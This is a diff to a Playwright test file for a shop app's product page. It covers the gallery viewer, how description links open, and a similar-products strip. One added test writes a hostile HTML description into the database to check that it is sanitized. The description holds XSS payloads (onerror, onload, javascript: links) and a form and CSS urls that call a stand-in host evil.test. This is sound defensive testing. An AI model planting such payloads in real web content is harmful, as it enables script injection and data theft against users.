@@ -2,6 +2,7 @@ import type { Page } from '@playwright/test';
 import { DEMO_USER_ID } from '../server/src/db/seedUsers';
 import { UNREVIEWED_PRODUCT_ID } from '../server/src/db/seedProducts';
 import { issueToken } from '../server/src/users';
+import { installScriptedShell } from './scriptedShell';
 import {
   current,
   dialog,
@@ -111,6 +112,7 @@ test('the gallery follows the main picture, and a pressed picture opens full scr
   const page = await context.newPage();
   const errors: string[] = [];
   page.on('pageerror', (error) => errors.push(error.message));
+  await page.addInitScript(installScriptedShell, {});
   const id = String(one(shop, 'SELECT product_id AS id FROM product_gallery GROUP BY product_id HAVING COUNT(*) = 2 ORDER BY product_id LIMIT 1').id);
   await openProduct(page, shop, id);
   const slides = productPage(page).locator('.product-slider .swiper-slide');
@@ -146,10 +148,11 @@ test('the gallery follows the main picture, and a pressed picture opens full scr
     .toBeGreaterThan(1.5);
 
   // the back button closes the viewer and stays on the product
-  await page.evaluate(() => window.dispatchEvent(new Event('unused')));
-  await page.locator('.photo-browser').evaluate((element) => (element as HTMLElement & { f7PhotoBrowser?: { close(): void } }).f7PhotoBrowser?.close());
-  await expect(viewer).toHaveCount(0);
-  await slides.first().tap();
+  await pressBack(page);
+  await expect(viewer).toBeHidden();
+  await onScreen(page, 'product');
+  await slides.nth(2).tap();
+  await expect(page.locator('.photo-browser img')).toHaveAttribute('src', new RegExp(`/pictures/product/${id}-3\\.png`));
   await expect(page.locator('.photo-browser')).toHaveCount(1);
   await expect(page.locator('.photo-browser .photo-browser-slide')).toHaveCount(1);
   expect(errors).toEqual([]);
@@ -412,4 +415,60 @@ test('a failed product request leaves the page loading, without a message', asyn
   await expect(productPage(page).locator('.z-loader')).toBeVisible();
   await expect(productPage(page).locator('.product-title')).toHaveCount(0);
   await expect(dialog(page)).toHaveCount(0);
+});
+
+test('a hostile description runs nothing and sends nothing to another host, while its safe parts show', async ({ page, shop }) => {
+  const hostile = [
+    '<h3>معرفی</h3><ul><li>یک</li></ul>',
+    '<img src="https://evil.test/pixel.png" onerror="window.__ran = 1">',
+    '<img src="x" onerror="window.__ran = 2">',
+    '<svg onload="window.__ran = 3"><circle r="5"/></svg>',
+    '<a href="javascript:window.__ran = 4">پیوند بد</a>',
+    '<a href="https://shop.example/about">پیوند خوب</a>',
+    '<iframe src="https://evil.test/frame"></iframe>',
+    '<form action="https://evil.test/steal"><input name="q" value="1"><button>بفرست</button></form>',
+    '<style>body { background: url(https://evil.test/bg.png) }</style>',
+    '<div style="background: url(https://evil.test/style.png)">متن</div>',
+  ].join('');
+  shop.db.prepare('UPDATE products SET description = ? WHERE id = 3').run(hostile);
+  const foreign: string[] = [];
+  const shopHost = new URL(shop.url).host;
+  page.on('request', (request) => {
+    if (new URL(request.url()).host !== shopHost) foreign.push(request.url());
+  });
+  const dialogs: string[] = [];
+  page.on('dialog', (opened) => {
+    dialogs.push(opened.message());
+    void opened.dismiss();
+  });
+  await openProduct(page, shop, '3');
+  const description = productPage(page).locator('.product-description');
+  await expect(description.locator('h3')).toHaveText('معرفی');
+  await description.getByText('ادامه').click();
+  await expect(description.locator('iframe, form, input, script, style, svg [onload], [onerror]')).toHaveCount(0);
+  await description.getByText('پیوند بد').click();
+  await description.getByText('متن').click();
+  expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined();
+  expect(dialogs).toEqual([]);
+  expect(foreign.filter((url) => url.includes('evil.test'))).toEqual([]);
+});
+
+test('a link of the description opens in the system browser, never inside the app', async ({ page, shop, openApp }) => {
+  shop.db.prepare(`UPDATE products SET description = '<p><a href="https://shop.example/guide">راهنما</a></p>' WHERE id = 3`).run();
+  await openProduct(page, shop, '3', openApp, { shell: {} });
+  await productPage(page).locator('.product-description').getByText('راهنما').click();
+  await expect.poll(async () => (await shellLog(page)).opened).toEqual(['https://shop.example/guide']);
+  await onScreen(page, 'product');
+});
+
+test('similar products come in a strip whose card opens a new product page', async ({ page, shop }) => {
+  await openProduct(page, shop, '30');
+  const strip = productPage(page).locator('.product-strip');
+  await expect(strip.locator('h2')).toHaveText('کالاهای مشابه');
+  await expect(strip.getByText('بیشتر')).toHaveCount(0);
+  const card = strip.locator('.product-card').first();
+  const title = (await card.locator('.product-card-title').textContent())!.trim();
+  await card.locator('.product-card-title').click();
+  await expect(page.locator('.view-main > .page-current .product-title')).toHaveText(title);
+  await expect(page.locator('.view-main > .page[data-name="product"]')).toHaveCount(2);
 });
